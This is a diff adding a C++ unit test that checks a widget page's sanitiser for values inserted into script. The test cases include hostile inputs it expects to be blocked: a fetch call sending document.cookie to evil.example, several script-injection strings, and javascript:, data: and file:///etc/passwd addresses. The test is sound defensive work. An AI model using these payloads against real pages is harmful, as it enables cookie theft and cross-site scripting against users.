@@ -122,6 +122,59 @@ TEST(WidgetPage, ReplacesPlaceholdersInOrderForEachKind) {
                              "text_color|9|ticker|https://feed.example/rss"));
 }
 
+// Values from the backend reach the page's script only as values of their kind: nothing else can
+// end a text of the script or add script of its own.
+TEST(WidgetPage, WritesOnlyValuesOfTheirKindIntoTheScript) {
+    struct Case {
+        PlaceholderValue kind;
+        const char* value;
+        const char* written;
+    };
+    const Case cases[] = {
+        {PlaceholderValue::Number, "12.5", "12.5"},
+        {PlaceholderValue::Number, " -77.25 ", "-77.25"},
+        {PlaceholderValue::Number, "12.5;fetch('https://evil.example/'+document.cookie)", ""},
+        {PlaceholderValue::Number, "1e308", ""},
+        {PlaceholderValue::Number, "NaN", ""},
+        {PlaceholderValue::Colour, "#ff8000", "#ff8000"},
+        {PlaceholderValue::Colour, "#fff", "#fff"},
+        {PlaceholderValue::Colour, "rgba(255, 128, 0, 0.5)", "rgba(255, 128, 0, 0.5)"},
+        {PlaceholderValue::Colour, "steelblue", "steelblue"},
+        {PlaceholderValue::Colour, "red';alert(1);'", ""},
+        {PlaceholderValue::Colour, "red</script><script>alert(1)</script>", ""},
+        {PlaceholderValue::Colour, "url(https://evil.example/x.png)", ""},
+        {PlaceholderValue::WebAddress, "https://feed.example/rss?x=1&y=2",
+         "https://feed.example/rss?x=1&y=2"},
+        {PlaceholderValue::WebAddress, "https://feed.example/a'b%22c",
+         "https://feed.example/a%27b%22c"},
+        {PlaceholderValue::WebAddress, "https://feed.example/a\"+alert(1)+\"", ""},
+        {PlaceholderValue::WebAddress, "javascript:alert(1)", ""},
+        {PlaceholderValue::WebAddress, "file:///etc/passwd", ""},
+        {PlaceholderValue::WebAddress, "data:text/html,<script>alert(1)</script>", ""},
+        {PlaceholderValue::Word, "celsius", "celsius"},
+        {PlaceholderValue::Word, "°C", "°C"},
+        {PlaceholderValue::Word, "#0000ff", "#0000ff"},
+        {PlaceholderValue::Word, "ticker'); alert(1); ('", ""},
+        {PlaceholderValue::Word, "a<b", ""},
+    };
+    for (const Case& c : cases) {
+        EXPECT_EQ(WidgetPage::safeValue(c.kind, QString::fromUtf8(c.value)),
+                  QString::fromUtf8(c.written))
+            << c.value;
+    }
+
+    ContentModel row;
+    row.latitude = QStringLiteral("1;alert(1)");
+    row.longitude = QStringLiteral("77.1");
+    row.backgroundColor = QStringLiteral("red'-alert(1)-'");
+    row.textColor = QStringLiteral("#000");
+    EXPECT_EQ(WidgetPage::fillScript(WidgetKind::Clock,
+                                     QStringLiteral("go(latitude, longitude, 'background_color', "
+                                                    "'text_color');"),
+                                     row),
+              QStringLiteral("go(, 77.1, '', '#000');"));
+}
+
 TEST(WidgetPage, NoticesAndDocument) {
     EXPECT_EQ(WidgetPage::noticeFor(true, true), QStringLiteral("Error getting HTML & JS"));
     EXPECT_EQ(WidgetPage::noticeFor(true, false), QStringLiteral("Error getting HTML"));
